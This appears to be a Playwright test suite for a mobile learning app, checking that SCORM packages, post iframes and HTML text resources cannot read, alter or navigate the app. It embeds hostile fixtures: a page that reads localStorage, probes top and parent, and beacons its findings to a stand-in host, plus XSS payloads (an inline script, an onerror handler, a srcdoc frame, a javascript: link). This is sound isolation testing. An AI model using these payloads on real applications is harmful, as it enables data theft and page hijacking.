// What the app's in-app windows and frames show stays apart from the app, in Chromium against the
// development tenant: a hostile package (tenant/fixtures/packages/hostil-conteudo) reads nothing of
// the app, reaches neither its window nor its document and cannot navigate it, online and from a
// download without a network; a package whose runtime search starts at window.parent plays and
// what it sets reaches the tenant once; a missing launch file shows the app's message, and a
// downloaded package without its launch file is not stored. Post frames and HTML text resources
// get nothing of the app either.
import assert from 'node:assert/strict';
import { before, describe, it } from 'node:test';
import type { Dialog, FrameLocator, Page } from 'playwright-core';
import {
  appWorkerReady,
  phoneSuite,
  startSignedIn,
  waitForMainPage,
  type Phone,
  type TestTenant,
} from './support/index.ts';
import {
  appSql,
  closeWindow,
  downloadControl,
  openCourse,
  packageWindow,
  sent,
  tapItem,
  until,
} from './support/scorm.ts';

const T = { timeout: 120_000 };
const COURSE = 'Segurança da Informa';
/** Plays the hostile package (its seed package is replaced). */
const HOSTILE = { m: 5001, c: 1012, item: 'Senhas fortes', scormid: '7004' };
/** Plays the package that looks for the runtime from its parent. */
const PARENT = { m: 5001, c: 1013, item: 'Reconhecendo o phishing', scormid: '7001' };
/** Its package (now the parent-search one) lacks this item's launch file. */
const MISSING = { m: 5001, c: 1011, item: 'Introdução à segurança da informação' };
const NOT_OPENED = 'Não foi possível abrir este conteúdo.';

/** What the hostile page found (the JSON it shows), once it has run. */
async function findings(frame: FrameLocator): Promise<string> {
  const pre = frame.locator('#achados');
  await pre.filter({ hasNotText: '…' }).waitFor();
  return (await pre.textContent()) ?? '';
}

async function collected(tenant: TestTenant): Promise<{ de: string; d?: string }[]> {
  return (await tenant.control.log())
    .filter((e) => e.path === '/coleta.gif')
    .map((e) => ({ de: String(e.query['de']), ...(e.query['d'] !== undefined ? { d: String(e.query['d']) } : {}) }));
}

async function appUntouched(page: Page, address: string): Promise<void> {
  assert.equal(page.url(), address);
  assert.equal(await page.evaluate(() => (window as any).__hostil), undefined);
  assert.equal(await page.locator('page-curso-conteudo').isVisible(), true);
}

describe('packages kept apart from the app', () => {
  const suite = phoneSuite({ build: 'dev', timeout: T.timeout, phone: { serviceWorkers: 'allow' } });
  let tenant: TestTenant;
  let phone: Phone;
  let page: Page;
  const dialogs: string[] = [];
  let address = '';

  before(async () => {
    ({ tenant, phone, page } = suite);
    page.on('dialog', (d: Dialog) => {
      dialogs.push(d.message());
      void d.dismiss();
    });
    const pacotes = await tenant.control.seed('pacotes');
    await tenant.control.setSeed('pacotes', {
      ...pacotes,
      [HOSTILE.scormid]: { arquivoId: 'pkg-hostil-conteudo' },
      [PARENT.scormid]: { arquivoId: 'pkg-api-pai' },
    });
    const itens = await tenant.control.seed('itens');
    itens[String(PARENT.m)][String(PARENT.c)].data.href = 'index.html';
    await tenant.control.setSeed('itens', itens);
    await startSignedIn(page, tenant);
    await appWorkerReady(page);
    await openCourse(page, COURSE);
    address = page.url();
  }, T);

  it('a hostile package online reads nothing of the app, reaches nothing of it and cannot navigate it', T, async () => {
    await tenant.control.clearLog();
    await tapItem(page, HOSTILE.item);
    const frame = await packageWindow(page);
    assert.equal(await findings(frame), '{}');
    // The copy of itself at the app's origin loads nowhere; what would follow it is "fim".
    await until('the hostile page ran to its end', async () => (await collected(tenant)).some((c) => c.de === 'fim'));
    assert.deepEqual(
      (await collected(tenant)).filter((c) => c.de !== 'fim'),
      [{ de: 'pacote', d: '{}' }],
    );
    // A tap inside the page gives it no more.
    await frame.getByRole('button', { name: 'Ir para outro site' }).click();
    await page.screenshot({ path: 'test-results/content-hostile-online.png' });
    await closeWindow(page);
    await appUntouched(page, address);
    assert.deepEqual(
      (await collected(tenant)).map((c) => c.de).filter((de) => de !== 'pacote' && de !== 'fim'),
      [],
    );
  });

  it(
    'a package that looks for the runtime from its parent plays online; what it sets reaches the tenant once',
    T,
    async () => {
      await tenant.control.clearLog();
      await tapItem(page, PARENT.item);
      const frame = await packageWindow(page);
      await frame.getByText('Conectado à plataforma.').waitFor();
      await frame.getByRole('button', { name: 'Concluir a aula' }).click();
      await frame.getByText('Aula concluída.').waitFor();
      await until('Finish', async () => (await sent(tenant, PARENT.m, PARENT.c, 'Finish')).length === 1);
      await closeWindow(page);
      // The content list reloads once the session has ended: nothing of it comes after.
      await until('the reload after the window', async () =>
        (await tenant.control.log()).some((e) => e.path.includes(`/${PARENT.m}`) && !e.path.includes('/scorm/')),
      );
      const [finish] = await sent(tenant, PARENT.m, PARENT.c, 'Finish');
      assert.equal(finish['cmi.core.lesson_status'], 'passed');
      assert.equal(finish['cmi.core.score.raw'], '91');
      assert.equal(finish['cmi.core.lesson_location'], 'fim');
      assert.equal((await sent(tenant, PARENT.m, PARENT.c, 'Finish')).length, 1);
      assert.deepEqual(await sent(tenant, PARENT.m, PARENT.c, 'Commit'), []);
    },
  );

  it(
    'from a download, without a network: the hostile package gets nothing; the parent-search package plays and is sent once',
    T,
    async () => {
      for (const item of [HOSTILE.item, PARENT.item]) {
        const control = downloadControl(page, item);
        await control.locator('.download-start').click();
        await control.locator('.download-options').waitFor({ timeout: 60_000 });
      }
      await tenant.control.clearLog();
      await phone.context.setOffline(true);
      try {
        await tapItem(page, HOSTILE.item);
        let frame = await packageWindow(page);
        assert.equal(await findings(frame), '{}');
        await frame.locator('body[data-fim]').waitFor();
        await frame.getByRole('button', { name: 'Ir para outro site' }).click();
        await page.screenshot({ path: 'test-results/content-hostile-offline.png' });
        await closeWindow(page);
        await appUntouched(page, address);

        await tapItem(page, PARENT.item);
        frame = await packageWindow(page);
        await frame.getByText('Conectado à plataforma.').waitFor();
        await frame.getByRole('button', { name: 'Concluir a aula' }).click();
        await frame.getByText('Aula concluída.').waitFor();
        await closeWindow(page);
        await until('the session in the row', async () => {
          const [row] = await appSql(page, 'SELECT * FROM ARQUIVO_DOWNLOAD WHERE conteudo_id = ?', [PARENT.c]);
          return (
            row?.['aberto'] === 1 && row?.['registrado'] === null && String(row?.['conteudo_scorm']).includes('passed')
          );
        });
      } finally {
        await phone.context.setOffline(false);
      }
      await until('the sync Finish', async () => (await sent(tenant, PARENT.m, PARENT.c, 'Finish')).length === 1);
      await until('the row reported', async () => {
        const [row] = await appSql(page, 'SELECT registrado FROM ARQUIVO_DOWNLOAD WHERE conteudo_id = ?', [PARENT.c]);
        return row?.['registrado'] === 1;
      });
      const finishes = await sent(tenant, PARENT.m, PARENT.c, 'Finish');
      assert.equal(finishes.length, 1);
      assert.equal(finishes[0]['cmi.core.lesson_status'], 'passed');
      assert.equal(finishes[0]['cmi.core.score.raw'], '91');
      assert.deepEqual(await collected(tenant), []);
    },
  );

  it(
    'a launch file that is not there shows the app message, not the answer, online and from a download',
    T,
    async () => {
      const itens = await tenant.control.seed('itens');
      itens[String(HOSTILE.m)][String(HOSTILE.c)].data.href = 'nada.html';
      await tenant.control.setSeed('itens', itens);
      await tapItem(page, HOSTILE.item);
      let frame = await packageWindow(page);
      await frame.getByText(NOT_OPENED).waitFor();
      assert.doesNotMatch((await frame.locator('body').textContent()) ?? '', /Arquivo do pacote|message/);
      await page.screenshot({ path: 'test-results/content-missing-online.png' });
      await closeWindow(page);

      // The stored copy's launch file is gone as well.
      const [row] = await appSql(page, 'SELECT detail FROM ARQUIVO_DOWNLOAD WHERE conteudo_id = ?', [HOSTILE.c]);
      const detail = JSON.parse(String(row['detail']));
      detail.data.href = 'nada.html';
      await appSql(page, 'UPDATE ARQUIVO_DOWNLOAD SET detail = ? WHERE conteudo_id = ?', [
        JSON.stringify(detail),
        HOSTILE.c,
      ]);
      await phone.context.setOffline(true);
      try {
        await tapItem(page, HOSTILE.item);
        frame = await packageWindow(page);
        await frame.getByText(NOT_OPENED).waitFor();
        assert.doesNotMatch((await frame.locator('body').textContent()) ?? '', /não encontrado/);
        await closeWindow(page);
      } finally {
        await phone.context.setOffline(false);
      }
    },
  );

  it('a downloaded package without its launch file fails the download and stores nothing', T, async () => {
    const control = downloadControl(page, MISSING.item);
    await control.locator('.download-start').click();
    const alert = page.locator('ion-alert').last();
    await alert.waitFor();
    assert.match((await alert.textContent()) ?? '', /descompactar/);
    await alert.locator('button').filter({ hasText: 'OK' }).click();
    await control.locator('.download-start').waitFor();
    assert.deepEqual(await appSql(page, 'SELECT id FROM ARQUIVO_DOWNLOAD WHERE conteudo_id = ?', [MISSING.c]), []);
    const files: string[] = await page.evaluate(async (c) => {
      const d = (window as any).__device;
      const hash = d.store.get('HASH');
      try {
        return (await d.files.list(`${d.files.dataDirectory}/${hash}/${c}`)).map((e: { name: string }) => e.name);
      } catch {
        return [];
      }
    }, MISSING.c);
    assert.deepEqual(files, []);
    assert.deepEqual(dialogs, []);
  });
});

describe('post frames and HTML text resources kept apart from the app', () => {
  const suite = phoneSuite({ build: 'dev', timeout: T.timeout });
  const HOST = 'https://video.exemplo';
  const SINK = 'https://coleta.exemplo';
  // The frame's page tries the app's storage, window and navigation, then reports to another origin.
  const HOSTILE_PAGE = `<!doctype html><html><body><p>player</p><button id="topo">ir</button><script>
    var found = {};
    function attempt(n, f) { try { var v = f(); if (v !== undefined && v !== null && v !== '') found[n] = v; } catch (e) {} }
    attempt('storage', function () { return localStorage.length ? JSON.stringify(localStorage) : undefined; });
    attempt('top', function () { return top.document.title; });
    attempt('parent', function () { parent.__hostil = 1; return parent.__hostil; });
    function go() { try { top.location.href = '${SINK}/topo'; } catch (e) {} try { window.open('${SINK}/topo-janela', '_top'); } catch (e) {} }
    go();
    document.getElementById('topo').addEventListener('click', go);
    new Image().src = '${SINK}/relato?d=' + encodeURIComponent(JSON.stringify(found));
  </script></body></html>`;
  let page: Page;
  let tenant: TestTenant;
  let phone: Phone;
  const reached: string[] = [];

  before(async () => {
    ({ page, tenant, phone } = suite);
    await phone.context.route(`${HOST}/**`, (route) => route.fulfill({ contentType: 'text/html', body: HOSTILE_PAGE }));
    await phone.context.route(`${SINK}/**`, (route) => {
      reached.push(route.request().url().slice(SINK.length));
      return route.fulfill({ contentType: 'image/gif', body: '' });
    });
    const config = await tenant.control.seed('config');
    await tenant.control.setSeed('config', { ...config, 'arvenel.mobile.layout.show.page.posts': true });
    await startSignedIn(page, tenant);
    await waitForMainPage(page);
  }, T);

  it('a post frame plays its own page but reads nothing of the app and never navigates it', T, async () => {
    const seed = await tenant.control.seed('posts');
    const framed = {
      ...seed.lista[0],
      id: 4998,
      datePost: '2026-04-02T10:00:00-03:00',
      mensagem: `<p>Vídeo</p><iframe src="${HOST}/embed/1" width="560" height="315" sandbox="allow-top-navigation allow-scripts allow-same-origin"></iframe>`,
    };
    await tenant.control.setSeed('posts', { ...seed, lista: [framed, ...seed.lista] });
    const address = page.url();
    assert.equal(await page.evaluate(() => (window as any).__device.nav.push('PostsPage')), true);
    const frame = page.frameLocator('[data-post-id="4998"] iframe');
    await frame.getByText('player').waitFor();
    await until('the frame reported', async () => reached.some((r) => r.startsWith('/relato')));
    await frame.getByRole('button', { name: 'ir' }).click();
    // What a tap could start would come before the frame's next report, which a reload of it makes.
    await page
      .locator('[data-post-id="4998"] iframe')
      .evaluate((f: HTMLIFrameElement) => f.setAttribute('src', f.getAttribute('src') ?? ''));
    await until('the frame reported again', async () => reached.filter((r) => r.startsWith('/relato')).length === 2);
    assert.deepEqual(reached, ['/relato?d=%7B%7D', '/relato?d=%7B%7D']);
    assert.equal(page.url(), address);
    assert.equal(await page.evaluate(() => (window as any).__hostil), undefined);
  });

  it('an HTML text resource runs nothing and frames nothing of the app', T, async () => {
    reached.length = 0;
    const recursos = await tenant.control.seed('recursosTrilha');
    const detail = recursos['9001']['7001'];
    detail.data.html =
      '<h2>Boas-vindas</h2><script>window.__hostil = "script"; top.location.href = "/coleta.gif?de=texto"</script>' +
      '<img src="nao-existe.png" onerror="window.__hostil = \'handler\'">' +
      `<iframe src="${HOST}/texto"></iframe><iframe srcdoc="<script>parent.__hostil = 1</script>"></iframe>` +
      '<a href="javascript:window.__hostil = 3">link</a>';
    await tenant.control.setSeed('recursosTrilha', recursos);
    const address = page.url();
    await page.evaluate((recurso) => (window as any).__device.nav.push('RecursoTexto', { recurso }), detail);
    const texto = page.locator('page-recurso-texto');
    await texto.locator('h2').waitFor();
    assert.equal(await texto.locator('iframe').count(), 0);
    await texto
      .locator('img')
      .evaluate((img: HTMLImageElement) =>
        img.complete ? undefined : new Promise((r) => img.addEventListener('error', r, { once: true })),
      );
    await texto.getByText('link').click();
    assert.equal(await page.evaluate(() => (window as any).__hostil), undefined);
    assert.equal(page.url(), address);
    assert.deepEqual(reached, []);
  });
});
